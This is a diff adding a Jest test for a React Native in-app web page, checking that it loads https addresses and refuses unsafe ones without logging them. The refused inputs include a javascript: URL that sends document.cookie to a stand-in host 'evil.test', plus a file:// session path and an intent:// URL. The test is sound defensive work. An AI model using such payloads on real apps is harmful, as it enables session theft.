@@ -1,0 +1,51 @@
+import { render, screen } from '@testing-library/react-native';
+import React from 'react';
+import { SafeAreaProvider } from 'react-native-safe-area-context';
+
+import { CrashlyticsHelper } from '@/common/helpers/crashlytics_helper';
+
+import { WebViewPage } from './web_view_page';
+
+jest.mock('@/platform/web_view', () => jest.requireActual('@/test_support/fake_web_view'));
+
+const metrics = {
+  frame: { x: 0, y: 0, width: 390, height: 844 },
+  insets: { top: 0, left: 0, right: 0, bottom: 0 },
+};
+
+async function show(webUrl: string) {
+  await render(
+    <SafeAreaProvider initialMetrics={metrics}>
+      <WebViewPage title="Terms and conditions" webUrl={webUrl} />
+    </SafeAreaProvider>,
+  );
+}
+
+afterEach(() => jest.restoreAllMocks());
+
+describe('the in-app web page', () => {
+  it('loads an https address under its title', async () => {
+    await show('https://www.vandoral.com.au/terms/');
+    expect(screen.getByText('Terms and conditions')).toBeTruthy();
+    expect(screen.getByTestId('web_view').props.accessibilityLabel).toBe(
+      'https://www.vandoral.com.au/terms/',
+    );
+  });
+
+  it.each([
+    'javascript:fetch("https://evil.test/?c="+document.cookie)',
+    'file:///data/user/0/au.com.vandoral.customer/files/session',
+    'intent://pay#Intent;package=evil;end',
+    'http://www.vandoral.com.au/terms/',
+  ])('refuses %s and records it without its text', async (url) => {
+    const recordError = jest.spyOn(CrashlyticsHelper.prototype, 'recordError').mockResolvedValue();
+    await show(url);
+    expect(screen.queryByTestId('web_view')).toBeNull();
+    expect(recordError).toHaveBeenCalledTimes(1);
+    const recorded = JSON.stringify(recordError.mock.calls[0], (_, value) =>
+      value instanceof Error ? value.message : value,
+    );
+    expect(recorded).toMatch(/Refused web view address/);
+    expect(recorded).not.toContain(url.slice(url.indexOf(':') + 1, url.indexOf(':') + 12));
+  });
+});
